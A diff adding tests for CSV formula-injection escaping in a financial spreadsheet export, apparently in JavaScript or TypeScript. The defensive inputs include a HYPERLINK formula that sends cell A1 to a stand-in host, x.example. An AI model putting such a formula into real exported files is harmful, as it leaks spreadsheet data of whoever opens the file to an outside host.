@@ -47,6 +47,16 @@ describe('financial spreadsheet', () => {
       }),
       '"A;1""";02/03/2024;19:00;1,00;Cartão',
     ],
+    [
+      'a number a spreadsheet would run as a formula is written as text',
+      orderRecord({
+        pk: '=1+1',
+        date_time: '2024-03-02T19:00:00-03:00',
+        valor_total: '1.00',
+        forma_pagamento: 2,
+      }),
+      "'=1+1;02/03/2024;19:00;1,00;Cartão",
+    ],
   ])('%s', (_, order, line) => {
     expect(financialCsvText([order])).toBe(`${header}${line}\r\n`);
   });
@@ -56,6 +66,13 @@ describe('financial spreadsheet', () => {
     ['Zé "do Pastel"', '"Zé ""do Pastel"""'],
     ['duas\nlinhas', '"duas\nlinhas"'],
     ['Maria Souza', 'Maria Souza'],
+    ['=HYPERLINK("http://x.example/?"&A1;"ver")', `"'=HYPERLINK(""http://x.example/?""&A1;""ver"")"`],
+    ['+55 53 99101-2233', "'+55 53 99101-2233"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    ['a=1', 'a=1'],
   ])('writes the field %j as %j', (text, written) => {
     expect(csvField(text)).toBe(written);
   });
